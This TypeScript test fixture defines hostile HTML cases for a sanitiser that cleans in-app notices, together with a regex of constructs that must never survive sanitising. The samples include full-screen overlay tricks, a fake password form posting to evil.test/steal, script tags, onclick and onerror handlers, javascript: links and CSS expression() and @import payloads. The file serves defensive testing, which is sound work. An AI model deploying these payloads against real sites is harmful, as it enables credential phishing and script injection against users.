// HTML an attacker (or a careless paste) puts into a notice, and what the sanitiser must make of
// it. Both the app (in Chromium) and the operator's command line (over jsdom) are checked against
// this one table.

export interface HostileCase {
  what: string
  html: string
  /** Text that must still be shown. */
  keeps: string[]
}

/** Nothing of these may come out of the sanitiser, whatever went in. */
export const NEVER_KEPT =
  /position|z-index|transform|inset|\d(vw|vh|vmin|vmax|dvh|svh|lvh)\b|<(form|input|button|select|option|optgroup|textarea|label|fieldset|legend|datalist|output|dialog|style|link|meta|base|iframe|script)\b|class=|popover|formaction|javascript:|on[a-z]+=|url\(|expression|@import/i

export const HOSTILE_HTML: HostileCase[] = [
  {
    what: 'a fixed box over the whole screen',
    html: '<div style="position:fixed;top:0;left:0;width:100vw;height:100vh;z-index:99999;background:#fff">请重新登录</div>',
    keeps: ['请重新登录'],
  },
  {
    what: 'a box moved and scaled over the page',
    html: '<p style="transform: translateY(-300px) scale(9); margin-top:-100vh">升级会员</p>',
    keeps: ['升级会员'],
  },
  {
    what: 'an absolute box hidden beside a kept colour',
    html: '<span style="color:red; position:absolute; inset:0">限时</span>',
    keeps: ['限时', 'style="color: red"'],
  },
  {
    what: 'a declaration hidden in a comment',
    html: '<p style="color:red/*;*/;position:fixed;z-index:9">注释</p>',
    keeps: ['<p>注释</p>'],
  },
  {
    what: 'a property spelt with an escape',
    html: '<p style="posit\\ion:fixed;z\\-index:9">转义</p>',
    keeps: ['<p>转义</p>'],
  },
  {
    what: 'a background picture and an old expression',
    html: '<p style="background-color:url(https://evil.test/a.png);color:expression(alert(1))">背景</p>',
    keeps: ['<p>背景</p>'],
  },
  {
    what: 'a sign-in form posing as the app',
    html: '<form action="https://evil.test/steal" method="post"><label for="p">密码</label><input type="password" id="p" name="p"><button type="submit">登录</button></form>',
    keeps: ['密码', '登录'],
  },
  {
    what: 'a choice and a text field',
    html: '<fieldset><legend>问卷</legend><select name="s"><optgroup label="g"><option>是</option></optgroup></select><textarea name="t">备注</textarea><input type="checkbox"></fieldset>',
    keeps: ['问卷', '是', '备注'],
  },
  {
    what: 'a button outside any form',
    html: '<p>领取<button formaction="https://evil.test/" popovertarget="x">立即领取</button></p><div id="x" popover>弹出</div>',
    keeps: ['领取', '立即领取', '弹出'],
  },
  {
    what: "the app's own overlay borrowed by its class",
    html: '<div class="van-overlay van-popup">遮罩</div>',
    keeps: ['<div>遮罩</div>'],
  },
  {
    what: 'an open dialog',
    html: '<dialog open>系统提示</dialog>',
    keeps: ['系统提示'],
  },
  {
    what: 'a style sheet, a linked one and an import',
    html: '<style>@import url(https://evil.test/x.css); body{display:none}</style><link rel="stylesheet" href="https://evil.test/x.css"><p>正文</p>',
    keeps: ['<p>正文</p>'],
  },
  {
    what: 'a drawing placed over the screen',
    html: '<svg style="position:fixed;top:0;left:0;width:100vw;height:100vh" width="10" height="10"><rect width="10" height="10"></rect></svg><p>图</p>',
    keeps: ['<p>图</p>'],
  },
  {
    what: 'scripts and handlers',
    html: '<p onclick="steal()">关于<script>steal()</script>我们</p><img src="a.png" onerror="steal()"><a href="javascript:steal()">坏</a>',
    keeps: ['<p>关于我们</p>', '坏'],
  },
]

/** Styles that are harmless and kept as they are written (spaces normalised). */
export const KEPT_STYLE_CASES: [string, string][] = [
  ['<p style="color:#c00;text-align:center">红字居中</p>', '<p style="color: #c00; text-align: center">红字居中</p>'],
  ['<b style="font-weight: 700; font-style: italic">粗</b>', '<b style="font-weight: 700; font-style: italic">粗</b>'],
  ['<span style="background-color: rgb(255, 240, 0); text-decoration: underline">标</span>', '<span style="background-color: rgb(255, 240, 0); text-decoration: underline">标</span>'],
  ['<p style="COLOR: Blue">大写</p>', '<p style="color: blue">大写</p>'],
]
